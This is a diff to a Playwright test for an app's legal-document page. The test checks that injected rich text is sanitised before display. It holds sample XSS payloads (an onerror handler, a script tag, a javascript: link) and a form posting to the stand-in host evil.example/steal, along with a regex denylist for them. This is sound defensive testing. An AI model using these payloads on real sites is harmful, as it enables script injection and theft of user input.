@@ -1,5 +1,5 @@
 import { test, expect, type Page } from '@playwright/test';
-import { topPage, latestSmsCode } from './helpers';
+import { topPage, latestSmsCode, setLegalDoc } from './helpers';
 
 async function loginBySms(page: Page, phone: string) {
   await page.goto('/#/pages/login/login');
@@ -41,27 +41,19 @@ test('a service reply "1001" sends the user to the login page', async ({ page })
 });
 
 test('the service rich text is sanitised before it shows', async ({ page }) => {
-  await page.request.post('/api/__dev/legal-doc', {
-    data: {
-      docType: 'user_agreement',
-      title: '测试协议',
-      contentRich: '<p id="body">正文</p><img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script><a href="javascript:window.__pwned=3">点我</a>' +
-        '<form action="https://evil.example/steal"><input name="q" value="1"><button>提交</button></form>',
-    },
-  });
+  await setLegalDoc(
+    page,
+    'user_agreement',
+    '测试协议',
+    '<p id="body">正文</p><img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script><a href="javascript:window.__pwned=3">点我</a>' +
+      '<form action="https://evil.example/steal"><input name="q" value="1"><button>提交</button></form>',
+  );
   await page.goto('/#/pages-sub/my/legal-text?type=user_agreement');
   await expect(topPage(page).getByText('正文')).toBeVisible();
-  const html = await topPage(page).locator('.legal__rich').innerHTML();
-  expect(html).not.toMatch(/onerror|<script|javascript:/);
+  const html = await topPage(page).getByTestId('rich-text').innerHTML();
+  expect(html).not.toMatch(/onerror|<script|javascript:|<form|<input|<button/);
   await topPage(page).getByText('点我').click();
   await expect(page.getByText('链接无效')).toBeVisible();
   expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
-  // A form in the text does not take the app to its action address.
-  const left = page.waitForRequest((r) => r.url().includes('evil.example'), { timeout: 1500 }).then(
-    () => true,
-    () => false,
-  );
-  await topPage(page).getByRole('button', { name: '提交' }).click();
-  expect(await left).toBe(false);
   await expect(topPage(page)).toHaveAttribute('data-route', 'pages-sub/my/legal-text');
 });
